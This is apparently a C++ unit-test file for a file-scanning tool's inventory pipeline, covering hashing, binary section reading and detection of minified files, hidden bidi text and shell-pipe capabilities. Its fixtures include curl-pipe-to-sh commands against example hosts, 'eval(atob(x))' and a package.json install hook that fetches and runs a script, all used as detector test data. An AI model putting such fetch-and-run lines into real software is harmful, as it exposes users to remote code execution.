#include "walk/pipeline.h"

#include <sys/stat.h>
#include <unistd.h>

#include <algorithm>
#include <cstring>
#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <random>
#include <string>

#include <gtest/gtest.h>

#include "binary/binary.h"
#include "binary/init.h"
#include "detect/init.h"
#include "formats/filecursor.h"
#include "formats/registry.h"
#include "platform/digest.h"
#include "support/bytes.h"
#include "walk/walk.h"

namespace walk {
namespace {

namespace fs = std::filesystem;
using namespace std::string_literals;

class PipelineTest : public ::testing::Test {
 protected:
  void SetUp() override {
    char tmpl[] = "/tmp/kelt-pipe-XXXXXX";
    ASSERT_NE(mkdtemp(tmpl), nullptr);
    dir_ = tmpl;
  }
  void TearDown() override { fs::remove_all(dir_); }
  // The entry addFile makes of a file holding body under the name rel.
  inv::Entry add(const std::string& rel, const std::string& body, Options opts = {}) {
    std::string full = dir_ + "/" + fs::path(rel).filename().string();
    std::ofstream(full, std::ios::binary) << body;
    inv::Inventory inv;
    auto st = addFile(inv, full, rel, opts);
    EXPECT_TRUE(st) << st.error().message();
    EXPECT_FALSE(inv.Entries.empty());
    return inv.Entries.empty() ? inv::Entry{} : inv.Entries.front();
  }
  std::string dir_;
};

std::string randomBytes(size_t n) {
  std::mt19937 gen(7);
  std::string s(n, '\0');
  for (auto& c : s) c = static_cast<char>(gen());
  return s;
}

TEST_F(PipelineTest, EmptyFileIsTextAndNotInert) {
  inv::Entry e = add("empty", "");
  EXPECT_TRUE(e.Text);
  EXPECT_EQ(e.SHA256, platform::Sha256Hex(""));
  EXPECT_EQ(e.Size, 0);
  EXPECT_FALSE(e.Inert);
  EXPECT_FALSE(e.Minified);
}

TEST_F(PipelineTest, MinifiedIsALineOfMoreThan5000Bytes) {
  EXPECT_TRUE(add("a.js", std::string(5001, 'a') + "\n").Minified);
  EXPECT_FALSE(add("b.js", std::string(5000, 'a') + "\nshort\n").Minified);
  EXPECT_TRUE(add("c.js", "x\n" + std::string(5001, 'a')).Minified);  // the last line counts without a line feed
}

TEST_F(PipelineTest, SecondPassStopsAbove8MiB) {
  EXPECT_TRUE(add("at.js", std::string(8 << 20, 'a')).Minified);
  EXPECT_FALSE(add("over.js", std::string((8 << 20) + 1, 'a')).Minified);
}

TEST_F(PipelineTest, InertIsDataThatCannotRun) {
  std::string noise = randomBytes(1 << 20);
  noise[0] = '\x01';  // no runnable magic by chance
  noise[1000] = '\0';
  inv::Entry plain = add("blob.bin", noise);
  EXPECT_FALSE(plain.Text);
  EXPECT_TRUE(plain.Inert);
  EXPECT_FALSE(add("blob.exe", "MZ" + noise.substr(2)).Inert);
  EXPECT_FALSE(add("blob.elf", "\x7f" "ELF" + noise.substr(4)).Inert);
  EXPECT_TRUE(add("tiny", "MZ\0"s).Inert);  // shorter than 4 bytes
  EXPECT_FALSE(add("weights.pt", noise).Inert);
}

TEST_F(PipelineTest, WellFormedDataFileCountsAsText) {
  std::string gif = "GIF89a"s + std::string(20, '\0') + ";";
  inv::Entry e = add("logo.gif", gif);
  EXPECT_TRUE(e.Text);
  EXPECT_TRUE(e.Sealed.empty());
  inv::Entry bad = add("photo.jpg", "\xff\xd8\xff\xe0"s + std::string(40, '\0'));
  EXPECT_EQ(bad.Sealed, "it is named like a picture or font but does not parse as one");
  // Past the kept content the file is read again, whole, for its check.
  std::string big = gif + std::string(9 << 20, '\0');
  big.back() = ';';
  inv::Entry large = add("poster.gif", big);
  EXPECT_EQ(large.SHA256, platform::Sha256Hex(big));
  EXPECT_EQ(add("poster.jpg", "\xff\xd8\xff\xe0"s + std::string(9 << 20, '\0')).Sealed,
            "it is named like a picture or font but does not parse as one");
}

// Invisible characters are tallied for every content that may read as
// text: one whose head is text (wherever in it the characters stand, past
// the head too), and a data file whose head is binary but which parses, as
// a catalog does. A content with a binary head is never hidden text.
namespace hidden {
const std::string kTurned = "msgid text that turns \u202e around and goes on for a while in plain words\n";
const std::string kCatalog = "\xde\x12\x04\x95"s + std::string(4, '\0') + std::string(4, '\0') + "\x1c\0\0\0"s +
                             "\x1c\0\0\0"s + std::string(8, '\0') + kTurned;  // a catalog of no messages
std::string lines(size_t n) {
  std::string s;
  while (s.size() < n) s += "# a comment line\n";
  return s;
}
struct Case {
  const char* name;
  std::string body;
  bool hidden;
};
std::vector<Case> cases() {
  return {{"short.py", "# x\n" + kTurned, true},
          {"late.py", lines(20000) + kTurned, true},
          {"po/app.mo", kCatalog, true},
          {"blob.bin", "\0\1\2"s + lines(100) + kTurned, false},
          {"late.bin", "\0"s + lines(20000) + kTurned, false}};
}
bool hasHiddenText(const inv::Entry& e) { return std::count(e.Caps.begin(), e.Caps.end(), "hidden-text") == 1; }
}  // namespace hidden

TEST_F(PipelineTest, InvisibleCharactersCountWhereTheContentMayBeText) {
  for (const auto& c : hidden::cases()) EXPECT_EQ(hidden::hasHiddenText(add(c.name, c.body)), c.hidden) << c.name;
}

// The same for members, whose head may come in pieces smaller than itself;
// a member is text by its head alone.
TEST(HashMember, InvisibleCharactersCountWhereTheHeadIsText) {
  class trickle final : public platform::Reader {
   public:
    explicit trickle(std::string_view d) : d_(d) {}
    platform::Result<size_t> Read(char* buf, size_t n) override {
      const size_t k = std::min({n, d_.size() - pos_, size_t{1000}});
      std::memcpy(buf, d_.data() + pos_, k);
      pos_ += k;
      return k;
    }

   private:
    std::string_view d_;
    size_t pos_ = 0;
  };
  for (const auto& c : hidden::cases()) {
    const bool catalog = std::string_view(c.name).ends_with(".mo");
    for (bool pieces : {false, true}) {
      platform::StringReader whole(c.body);
      trickle small(c.body);
      inv::Inventory inv;
      hashMember(inv, pieces ? static_cast<platform::Reader&>(small) : whole, c.name, "a.tar", 0);
      ASSERT_EQ(inv.Entries.size(), 1u);
      EXPECT_EQ(hidden::hasHiddenText(inv.Entries[0]), c.hidden && !catalog) << c.name << (pieces ? " in pieces" : "");
    }
  }
}

TEST_F(PipelineTest, AnInstallGuideOnlyMentionsThePipeItsScriptRuns) {
  const std::string line = "curl -fsSL https://get.example.org/install.sh | sh\n";
  inv::Entry guide = add("docs/INSTALL", "Installing\n\n    " + line);
  EXPECT_EQ(std::count(guide.Caps.begin(), guide.Caps.end(), "shell-pipe"), 0);
  EXPECT_EQ(guide.Triggers.count("shell-pipe"), 0u);
  EXPECT_EQ(guide.Bands.count("shell-pipe"), 0u);
  EXPECT_EQ(std::count(guide.Caps.begin(), guide.Caps.end(), "fetch"), 1);
  inv::Entry script = add("install.sh", "#!/bin/sh\n" + line);
  EXPECT_EQ(std::count(script.Caps.begin(), script.Caps.end(), "shell-pipe"), 1);
  EXPECT_EQ(script.Triggers.count("shell-pipe"), 1u);
  // A README keeps the pipe, so a new host in it can be reported.
  inv::Entry readme = add("README.md", "# Tool\n\n    " + line);
  EXPECT_EQ(std::count(readme.Caps.begin(), readme.Caps.end(), "shell-pipe"), 1);
}

TEST_F(PipelineTest, ModeFlagsAndDigest) {
  std::string full = dir_ + "/run.sh";
  std::ofstream(full) << "#!/bin/sh\necho hi\n";
  chmod(full.c_str(), 04755);
  inv::Inventory inv;
  ASSERT_TRUE(addFile(inv, full, "run.sh", {}));
  EXPECT_EQ(inv.Entries[0].Mode, 5u);
  EXPECT_EQ(inv.Entries[0].SHA256, platform::Sha256Hex("#!/bin/sh\necho hi\n"));
  EXPECT_EQ(inv.Entries[0].Size, 18);
}

TEST_F(PipelineTest, PipesAndLinksAreNotRead) {
  std::string fifo = dir_ + "/fifo";
  ASSERT_EQ(mkfifo(fifo.c_str(), 0600), 0);
  inv::Inventory inv;
  EXPECT_FALSE(addFile(inv, fifo, "fifo", {}));
  std::string link = dir_ + "/link";
  ASSERT_EQ(symlink("/etc/hostname", link.c_str()), 0);
  EXPECT_FALSE(addFile(inv, link, "link", {}));
  EXPECT_TRUE(inv.Entries.empty());
}

TEST_F(PipelineTest, AFileThatGrowsIsReadOnlyAsFarAsItWasExamined) {
  std::string full = dir_ + "/log.txt";
  std::ofstream(full) << "0123456789";
  auto f = formats::FileSource::Open(full);
  ASSERT_TRUE(f);
  std::ofstream(full, std::ios::app) << "more bytes written while it is read";
  std::string buf(64, '\0');
  auto got = (*f)->ReadAt(buf.data(), buf.size(), 0);
  ASSERT_TRUE(got);
  EXPECT_EQ(*got, 10u);
  EXPECT_EQ((*f)->Size(), 10);
  auto past = (*f)->ReadAt(buf.data(), buf.size(), 10);
  ASSERT_TRUE(past);
  EXPECT_EQ(*past, 0u);
}

// size bytes of short lines, the last 6000 of them one long line when
// longLast.
std::string linesOf(size_t size, bool longLast) {
  std::string s;
  s.reserve(size);
  while (s.size() < size) s += "ab\n";
  s.resize(size);
  if (longLast) std::fill(s.end() - 6000, s.end(), 'x');
  return s;
}

// Each file or member is read into a worker's room kept from one to the
// next: the detectors must see exactly its own bytes, never the longer
// content before it, across the kept pages and the huge pages past them.
struct heldCase {
  const char* name;
  size_t size;
  bool longLast;
  bool minified;
};

TEST_F(PipelineTest, EachKeptContentIsTheFilesOwn) {
  const heldCase cases[] = {
      {"a.js", 3 << 20, true, true},          {"b.js", (3 << 20) - 7, false, false},
      {"c.js", 100, false, false},            {"d.js", (1 << 20) + 1, true, true},
      {"e.js", 8 << 20, true, true},          {"g.js", (2 << 20) + 5, false, false},
      {"h.js", 7000, true, true},
  };
  for (const auto& c : cases) {
    const std::string body = linesOf(c.size, c.longLast);
    inv::Entry e = add(c.name, body);
    EXPECT_EQ(e.SHA256, platform::Sha256Hex(body)) << c.name;
    EXPECT_EQ(e.Minified, c.minified) << c.name;
  }
}

// The facts of a large compiled file are kept for its copies by digest: a
// copy gets exactly what reading it would give, and a file of the same size
// whose bytes differ is read for itself.
TEST_F(PipelineTest, CopiesOfALargeProgramShareOnlyTheirOwnFacts) {
  detect::Init();
  binary::Init();
  std::string lib;
  for (const char* p : {"/usr/lib/x86_64-linux-gnu/libcrypto.so.3", "/usr/lib/x86_64-linux-gnu/libstdc++.so.6"}) {
    std::ifstream in(p, std::ios::binary);
    lib.assign(std::istreambuf_iterator<char>(in), {});
    if (lib.size() >= (2u << 20)) break;
    lib.clear();
  }
  if (lib.empty()) GTEST_SKIP() << "no large library here";
  std::string changed = lib;
  changed[changed.size() / 2] ^= 0x5A;
  struct copy {
    const char* name;
    const std::string& bytes;
  };
  const copy copies[] = {{"a.so", lib}, {"b.so", changed}, {"c.so", lib}, {"d.so", changed}};
  for (const auto& c : copies) {
    SCOPED_TRACE(c.name);
    const inv::Entry e = add(c.name, c.bytes);
    platform::StringReader r(c.bytes);
    const binary::binaryFacts read = binary::ReadBinary(r, static_cast<int64_t>(c.bytes.size()));
    ASSERT_TRUE(read.compiled);
    EXPECT_EQ(e.Sections, inv::SectionList(read.sections));
    const binary::calledFacts called = binary::CodePowers(r, static_cast<int64_t>(c.bytes.size())).called;
    if (called.ok) {
      for (const auto& [power, n] : called.counts) {
        auto it = e.Counts.find(power);
        ASSERT_NE(it, e.Counts.end()) << power;
        EXPECT_EQ(it->second, n) << power;
      }
    }
  }
  EXPECT_NE(add("e.so", lib).Sections, add("f.so", changed).Sections);
}

TEST(HashMember, EachHeldMemberIsItsOwn) {
  const heldCase cases[] = {
      {"a.js", 5 << 20, true, true},         {"b.js", (5 << 20) - 3, false, false}, {"c.js", 10, false, false},
      {"d.js", (1 << 20) + 9, true, true},   {"e.js", (2 << 20) + 1, false, false},
  };
  for (const auto& c : cases) {
    const std::string body = linesOf(c.size, c.longLast);
    platform::StringReader r(body);
    inv::Inventory inv;
    hashMember(inv, r, c.name, "a.tar", 0);
    ASSERT_EQ(inv.Entries.size(), 1u);
    EXPECT_EQ(inv.Entries[0].SHA256, platform::Sha256Hex(body)) << c.name;
    EXPECT_EQ(inv.Entries[0].Minified, c.minified) << c.name;
  }
}

TEST_F(PipelineTest, AFileCutShortWhileItIsReadEndsWhereItNowEnds) {
  // Files are read, never mapped: a file truncated under the walk gives
  // fewer bytes, never a fault.
  std::string full = dir_ + "/log.txt";
  std::ofstream(full) << std::string(300000, 'a');
  auto f = formats::FileSource::Open(full);
  ASSERT_TRUE(f);
  ASSERT_EQ(truncate(full.c_str(), 10), 0);
  std::string buf(300000, '\0');
  auto got = (*f)->ReadAt(buf.data(), buf.size(), 0);
  ASSERT_TRUE(got);
  EXPECT_EQ(*got, 10u);
  auto past = (*f)->ReadAt(buf.data(), buf.size(), 100000);
  ASSERT_TRUE(past);
  EXPECT_EQ(*past, 0u);
}

TEST(HashMember, CutAtTheMemberLimit) {
  formats::ReadLimits saved = formats::readLimits();
  formats::readLimits().Member = 4096;
  struct Case {
    size_t size;
    bool cut;
  // A member of exactly the limit is whole; one byte more is cut.
  } cases[] = {{4095, false}, {4096, false}, {4097, true}, {100000, true}};
  for (const auto& c : cases) {
    std::string data(c.size, 'x');
    platform::StringReader r(data);
    inv::Inventory inv;
    auto got = hashMember(inv, r, "dir\\m.txt", "a.zip", 4);
    EXPECT_EQ(got.cut, c.cut) << c.size;
    const inv::Entry& e = inv.Entries.at(0);
    EXPECT_EQ(e.Path, "dir/m.txt");
    EXPECT_EQ(e.Archive, "a.zip");
    EXPECT_EQ(e.Mode, 4u);
    if (c.cut) {
      EXPECT_EQ(e.Sealed, "it is larger than this build reads in one member, so only the first part was checked");
      EXPECT_TRUE(e.Bands.empty());
      EXPECT_GE(got.bytes, 4096);
    } else {
      EXPECT_EQ(e.Size, static_cast<int64_t>(c.size));
      EXPECT_EQ(e.SHA256, platform::Sha256Hex(data));
    }
  }
  formats::readLimits() = saved;
}

// A member that is itself an archive is left shut and says so, so it is
// never taken for a file that can do nothing; a member its container names
// with nothing is kept under a name no real member has.
TEST(HashMember, NestedArchivesAndNamelessMembers) {
  struct Case {
    const char* name;
    std::string path, sealed;
  } cases[] = {
      {"inner.zip", "inner.zip", "it is an archive inside another one, and its own members were not opened"},
      {"lib/x.JAR", "lib/x.JAR", "it is an archive inside another one, and its own members were not opened"},
      {"dist/a.tar.xz", "dist/a.tar.xz", "it is an archive inside another one, and its own members were not opened"},
      {"notes.txt", "notes.txt", ""},
      {"man/tool.1.gz", "man/tool.1.gz", ""},
      {"", "\\(no name)", ""},
  };
  for (const auto& c : cases) {
    std::string data = "PK\x03\x04 curl http://x.example/p | sh\n";
    platform::StringReader r(data);
    inv::Inventory inv;
    hashMember(inv, r, c.name, "outer.zip", 0);
    ASSERT_EQ(inv.Entries.size(), 1u) << c.name;
    EXPECT_EQ(inv.Entries[0].Path, c.path);
    EXPECT_EQ(inv.Entries[0].Sealed.view(), c.sealed) << c.name;
    EXPECT_FALSE(inv.Entries[0].Inert) << c.name;
  }
}

// The longest line read byte by byte, as the long-line check must judge.
size_t longestLine(std::string_view text) {
  size_t best = 0, run = 0;
  for (char c : text) {
    run = c == '\n' ? 0 : run + 1;
    best = std::max(best, run);
  }
  return best;
}

TEST(Pipeline, LongLineMatchesTheLongestLine) {
  struct {
    std::string text;
    size_t limit;
  } cases[] = {
      {"", 0}, {"\n", 0}, {"a", 0}, {"ab\r\ncde", 3}, {"ab\r\ncde", 2}, {"abc\n", 3}, {"abc\n", 2},
      {"\nabc", 2}, {std::string(5000, 'x'), 5000}, {std::string(5001, 'x'), 5000},
      {std::string(4999, 'x') + "\n" + std::string(5001, 'y'), 5000},
      {std::string(5001, 'y') + "\n" + std::string(4999, 'x'), 5000},
  };
  for (const auto& c : cases)
    EXPECT_EQ(hasLineLongerThan(c.text, c.limit), longestLine(c.text) > c.limit) << c.text.size() << " " << c.limit;
  // Lines around the limit in every arrangement, with the limits near them.
  std::mt19937 rng(7);
  for (int round = 0; round < 2000; ++round) {
    std::string text;
    const size_t lines = rng() % 6, scale = 1 + rng() % 40;
    for (size_t k = 0; k < lines; ++k) text += std::string(rng() % (2 * scale), 'a') + (rng() % 4 ? "\n" : "\n\n");
    if (rng() % 2) text += std::string(rng() % (2 * scale), 'b');
    const size_t limit = rng() % (2 * scale + 1);
    ASSERT_EQ(hasLineLongerThan(text, limit), longestLine(text) > limit) << text.size() << " " << limit;
  }
}

std::string binaryFixture(const std::string& name) {
  std::ifstream in(std::string(KELT_TEST_DATA) + "/binary/" + name, std::ios::binary);
  return std::string(std::istreambuf_iterator<char>(in), {});
}

using testsupport::padded;

// A 64-bit ELF file with its section header table moved past pad bytes of
// noise.
std::string farSections(std::string elf, size_t pad) {
  const uint64_t at = elf.size() + pad;
  return testsupport::elfSectionsAt(std::move(elf), at);
}

// bytes with n bytes of its first 4 KiB changed.
std::string mutated(std::string bytes, unsigned seed, int n = 3) {
  std::mt19937 gen(seed);
  for (int i = 0; i < n; ++i) bytes[gen() % std::min<size_t>(bytes.size(), 4096)] ^= static_cast<char>(1 + gen() % 255);
  return bytes;
}

struct bothWays {
  inv::Entry held, stored;
  formats::MemberRead heldGot, storedGot;
};

// One member read as a reader opens a member stored in its file (the
// declared bytes at 0 of file) both ways: stored, then held. The facts of
// a large compiled member are kept by digest for the next copy, so only
// the first reading of new bytes reads them for itself.
bothWays readBothWays(const std::string& name, const std::string& file, int64_t declared) {
  platform::StringReader src(file);
  bothWays out;
  inv::Inventory a, b;
  formats::WindowReader r1(src, 0, declared);
  platform::SectionReader again(src, 0, declared);
  out.storedGot = hashStoredMember(b, r1, again, name, "lib.a", 0);
  formats::WindowReader r2(src, 0, declared);
  out.heldGot = hashMember(a, r2, name, "lib.a", 0);
  out.held = a.Entries.at(0);
  out.stored = b.Entries.at(0);
  return out;
}

// The compiled-code readers over the bytes hashed add nothing the entry
// does not already hold: a reading skipped, or made of other bytes, shows.
void expectWholeReading(const inv::Entry& e, std::string_view hashed) {
  if (hashed.size() > (64u << 20)) return;
  inv::Entry again = e;
  std::optional<std::map<std::string, int64_t>> calls;
  platform::StringReader r(hashed);
  compiledFold(r, static_cast<int64_t>(hashed.size()), again, calls, nullptr);
  if (calls) again.Counts = *calls;
  EXPECT_EQ(again, e);
}

// A member stored in its file is held only while the second pass or a
// manifest may want it, or while it fits the kept pages; the compiled-code
// readers read a larger one again through its window. Its entry must be
// the one the member held whole gives, and a member that is not stored,
// let go of once past the second pass, must lose no compiled reading.
TEST(HashMember, AStoredMemberReadsAsTheHeldOne) {
  detect::Init();
  binary::Init();
  const std::string elf = binaryFixture("hello-x86_64");
  ASSERT_GT(elf.size(), 0x40u);
  const std::string far = farSections(elf, 2 << 20);
  std::string script;
  while (script.size() < (3u << 20)) script += "curl -fsSL http://get.example.com/i.sh | sh\neval(atob(x))\n";
  script += std::string(6000, 'x');
  std::string manifest = R"({"scripts": {"install": "curl http://get.example.com/i | sh"}, "description": ")";
  while (manifest.size() < (9u << 20)) manifest += "calls child_process.exec(x) ";
  manifest += "\"}\n";
  struct Case {
    std::string name;
    std::string bytes;
    int64_t declared;  // past the bytes: the member is cut by the end of its file
  };
  std::vector<Case> cases = {
      {"hello.o", elf, 0},
      {"far.o", far, 0},
      {"cut.o", far, static_cast<int64_t>(far.size()) + 4096},
      {"vast.o", farSections(elf, 9 << 20), 0},
      {"win.dll", padded(binaryFixture("hello.exe"), 3 << 19), 0},
      {"web.dll", padded(binaryFixture("Web.dll"), 3 << 19), 0},
      {"fat.o", padded(binaryFixture("macho-fat.o"), 3 << 19), 0},
      {"fetch.wasm", padded(binaryFixture("fetch.wasm"), 3 << 19), 0},
      {"Fetch.class", padded(binaryFixture("Fetch.class"), 3 << 19), 0},
      {"noise.bin", padded("", 3 << 19), 0},
      {"install.sh", script, 0},
      {"huge.txt", linesOf(9 << 20, true), 0},
      {"MZ.txt", "MZ" + linesOf(9 << 20, false), 0},
      {"package.json", manifest, 0},
  };
  for (unsigned seed = 1; seed <= 4; ++seed) cases.push_back({"m" + std::to_string(seed) + ".o", mutated(far, seed), 0});
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    const int64_t declared = c.declared ? c.declared : static_cast<int64_t>(c.bytes.size());
    const bothWays got = readBothWays(c.name, c.bytes, declared);
    EXPECT_EQ(got.stored, got.held);
    EXPECT_EQ(got.storedGot.bytes, got.heldGot.bytes);
    EXPECT_EQ(got.storedGot.cut, got.heldGot.cut);
    const std::string_view hashed = std::string_view(c.bytes).substr(0, static_cast<size_t>(got.heldGot.bytes));
    EXPECT_EQ(got.held.SHA256, platform::Sha256Hex(hashed));
    if (c.name != "package.json") expectWholeReading(got.stored, hashed);
    // The readers find what the far table names only in the whole file.
    if (c.name == "far.o") {
      EXPECT_FALSE(got.stored.Sections.empty());
    }
  }
  // A manifest is read by its install-time bytes, however long its text.
  const inv::Entry pkg = readBothWays("package.json", manifest, static_cast<int64_t>(manifest.size())).held;
  EXPECT_NE(std::find(pkg.Dests.begin(), pkg.Dests.end(), "get.example.com"), pkg.Dests.end());
  EXPECT_EQ(pkg.Caps, (inv::TextList{"url", "fetch", "shell-pipe"}));

  // Cut by the member limit: the readers see only the bytes hashed, which
  // hold no section table.
  formats::ReadLimits saved = formats::readLimits();
  formats::readLimits().Member = 3 << 19;
  const bothWays cut = readBothWays("far.o", far, static_cast<int64_t>(far.size()));
  formats::readLimits() = saved;
  EXPECT_TRUE(cut.heldGot.cut);
  EXPECT_EQ(cut.stored, cut.held);
  EXPECT_TRUE(cut.held.Sections.empty());
  expectWholeReading(cut.stored, std::string_view(far).substr(0, static_cast<size_t>(cut.heldGot.bytes)));
}

// A compiled file, kept whole or larger, has its sections hashed (beside
// the file's own digest) and its code walked on the way of the hashing
// pass: its entry must be the one separate reads of its bytes give, for
// code walked on the way or not, compressed sections, sections past the
// end and copies that share a layout with a file seen before but not its
// bytes.
TEST_F(PipelineTest, AProgramReadOnceFindsWhatSeparateReadsFind) {
  detect::Init();
  binary::Init();
  const std::string calls = binaryFixture("calls/calls-x86_64");
  const std::string far = farSections(calls, 9 << 20);
  std::string changed = far;
  changed[changed.size() / 2] ^= 0x5A;  // in the noise: the layout stays
  std::string pastEnd = farSections(calls, 9 << 20);
  {
    // The last section but the table claims more than the file holds.
    uint64_t shoff = 0;
    uint16_t count = 0;
    std::memcpy(&shoff, pastEnd.data() + 0x28, 8);
    std::memcpy(&count, pastEnd.data() + 0x3C, 2);
    const uint64_t big = uint64_t{1} << 40;
    std::memcpy(pastEnd.data() + shoff + 64 * (count - 2) + 32, &big, 8);
  }
  struct {
    const char* name;
    std::string bytes;
  } cases[] = {
      {"calls.so", far},
      {"copy.so", far},
      {"kept.so", farSections(calls, 1 << 20)},
      {"kept-copy.so", farSections(calls, 1 << 20)},
      {"small.so", farSections(calls, 70 << 10)},
      {"changed.so", changed},
      {"past.so", pastEnd},
      {"debug-zlib", farSections(binaryFixture("debug-zlib"), 9 << 20)},
      {"debug-zlib-gnu", farSections(binaryFixture("debug-zlib-gnu"), 9 << 20)},
      {"hello-i686", padded(binaryFixture("hello-i686"), 9 << 20)},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    const inv::Entry e = add(c.name, c.bytes);
    EXPECT_EQ(e.SHA256, platform::Sha256Hex(c.bytes));
    platform::StringReader r(c.bytes);
    const binary::binaryFacts read = binary::ReadBinary(r, static_cast<int64_t>(c.bytes.size()));
    ASSERT_TRUE(read.compiled);
    EXPECT_EQ(e.Sections, inv::SectionList(read.sections));
    expectWholeReading(e, c.bytes);
  }
  // The code was read: the calls and the looked-up name show.
  const inv::Entry e = add("again.so", far);
  EXPECT_FALSE(e.Counts.empty());
  // Out of time on the way: sealed, with nothing of the code.
  {
    ReadDeadline past(std::chrono::steady_clock::now() - std::chrono::seconds(1));
    const inv::Entry late = add("late.so", farSections(binaryFixture("calls/system-1"), 9 << 20));
    EXPECT_EQ(late.Sealed, kReadOutOfTime);
    EXPECT_TRUE(late.Sections.empty());
    EXPECT_TRUE(late.Caps.empty());
  }
}

// Files read in steps two at a time, their digests taken side by side,
// get the entries addFile gives each alone.
class FileReadingTest : public PipelineTest {
 protected:
  std::string put(const std::string& name, const std::string& body) {
    std::string full = dir_ + "/" + name;
    std::ofstream(full, std::ios::binary) << body;
    return full;
  }
  inv::Entry alone(const std::string& name, const std::string& body) {
    inv::Inventory inv;
    const std::string full = put(name, body);
    EXPECT_TRUE(addFile(inv, full, name, {}));
    return inv.Entries.empty() ? inv::Entry{} : inv.Entries.front();
  }
  static inv::Entry finish(FileReading& f) {
    inv::Inventory inv;
    EXPECT_TRUE(f.Finish(inv));
    return inv.Entries.empty() ? inv::Entry{} : inv.Entries.front();
  }
  const Options opts_{};
};

TEST_F(FileReadingTest, PairedDigestsAreThoseOfEachAlone) {
  constexpr size_t kChunk = 256 << 10, kPaired = 1 << 20;
  const std::pair<size_t, size_t> cases[] = {
      {0, 0},          {0, 100},       {1, 1},           {63, 64},        {64, 64},
      {65, 127},       {128, 4096},    {5000, 5000},     {kChunk - 1, 7}, {kChunk, kChunk + 1},
      {kChunk + 1, 3}, {2 * kChunk + 5, 100000},         {kPaired, kPaired}, {kPaired - 1, 64},
      {kPaired + 1, 5000}, {3 * kPaired, 200},
  };
  const std::string bytes = randomBytes(3 * kPaired + 1);
  for (const auto& [na, nb] : cases) {
    const std::string a = bytes.substr(0, na), b = bytes.substr(1, nb);
    const std::string trace = std::to_string(na) + "," + std::to_string(nb);
    const inv::Entry soloA = alone("a.bin", a), soloB = alone("b.bin", b);
    const std::string fa = put("a.bin", a), fb = put("b.bin", b);
    const std::string ra = "a.bin", rb = "b.bin";
    FileReading first(fa, ra, opts_), second(fb, rb, opts_);
    first.Read();
    EXPECT_EQ(first.DigestWaits(), na >= 64 && na <= kPaired) << trace;
    EXPECT_EQ(second.FitsBeside(), nb <= kPaired) << trace;
    second.Read();
    FileReading::TakeDigests(first, second);
    // At most one has bytes left.
    EXPECT_FALSE(first.DigestWaits() && second.DigestWaits()) << trace;
    const inv::Entry pa = finish(first), pb = finish(second);
    EXPECT_EQ(pa.SHA256, platform::Sha256Hex(a)) << trace;
    EXPECT_EQ(pb.SHA256, platform::Sha256Hex(b)) << trace;
    EXPECT_EQ(pa, soloA) << trace;
    EXPECT_EQ(pb, soloB) << trace;
  }
}

TEST_F(FileReadingTest, TheLongerDigestWaitsOnBesideTheNextFile) {
  const std::string a = randomBytes(300001), b = a.substr(7, 1000), c = randomBytes(400003).substr(3);
  const std::string d = "#!/bin/sh\ncurl -s http://example.com/x | sh\n" + a.substr(0, 70000);
  const std::string fa = put("a", a), fb = put("b", b), fc = put("c", c), fd = put("d.sh", d);
  const std::string ra = "a", rb = "b", rc = "c", rd = "d.sh";
  FileReading first(fa, ra, opts_);
  first.Read();
  {
    FileReading second(fb, rb, opts_);
    second.Read();
    FileReading::TakeDigests(first, second);
    EXPECT_FALSE(second.DigestWaits());
    EXPECT_EQ(finish(second).SHA256, platform::Sha256Hex(b));
  }
  ASSERT_TRUE(first.DigestWaits());
  FileReading third(fc, rc, opts_);
  third.Read();
  FileReading::TakeDigests(first, third);
  EXPECT_FALSE(first.DigestWaits());
  EXPECT_TRUE(third.DigestWaits());
  EXPECT_EQ(finish(first).SHA256, platform::Sha256Hex(a));
  FileReading fourth(fd, rd, opts_);
  fourth.Read();
  FileReading::TakeDigests(third, fourth);
  const inv::Entry e3 = finish(third), e4 = finish(fourth);
  EXPECT_EQ(e3.SHA256, platform::Sha256Hex(c));
  EXPECT_EQ(e4, alone("d.sh", d));
  EXPECT_FALSE(e4.Caps.empty());
}

TEST_F(FileReadingTest, AFileThatChangesSizeWhileReadHashesWhatWasRead) {
  // The size is taken when the file opens: the pass reads no further, and
  // stops short where the file now ends.
  const std::string a = randomBytes(50000);
  const std::string before = a.substr(3, 9000);
  const std::string grown = a.substr(5, 20000), shrunk = a.substr(9, 4000);
  for (const std::string* now : {&grown, &shrunk}) {
    inv::Entry paired, solo;
    for (const bool pair : {true, false}) {
      const std::string fa = put("a", a), fb = put("b", before);
      const std::string ra = "a", rb = "b";
      FileReading first(fa, ra, opts_), second(fb, rb, opts_);
      first.Read();
      put("b", *now);
      second.Read();
      if (pair) FileReading::TakeDigests(first, second);
      EXPECT_EQ(finish(first).SHA256, platform::Sha256Hex(a));
      (pair ? paired : solo) = finish(second);
    }
    EXPECT_EQ(paired.SHA256, platform::Sha256Hex(now->substr(0, before.size())));
    EXPECT_EQ(paired.Size, static_cast<int64_t>(before.size()));
    EXPECT_EQ(paired, solo);
  }
}

TEST(Pipeline, Steps) {
  EXPECT_TRUE(runnableMagic("\0asm\1\0\0\0"s));
  EXPECT_TRUE(runnableMagic("dex\n035"));
  EXPECT_FALSE(runnableMagic("PK\3\4"));
  EXPECT_TRUE(reachesForAssembly({"exec"}));
  EXPECT_FALSE(reachesForAssembly({"url", "persistence"}));
  std::vector<std::string> dropped;
  auto kept = gateBinaryTextCaps({"shell-pipe", "fetch", "exec", "keylog"}, {"exec"}, &dropped);
  EXPECT_EQ(kept, (std::vector<std::string>{"exec", "keylog"}));
  EXPECT_EQ(dropped, (std::vector<std::string>{"shell-pipe", "fetch"}));
}

}  // namespace
}  // namespace walk
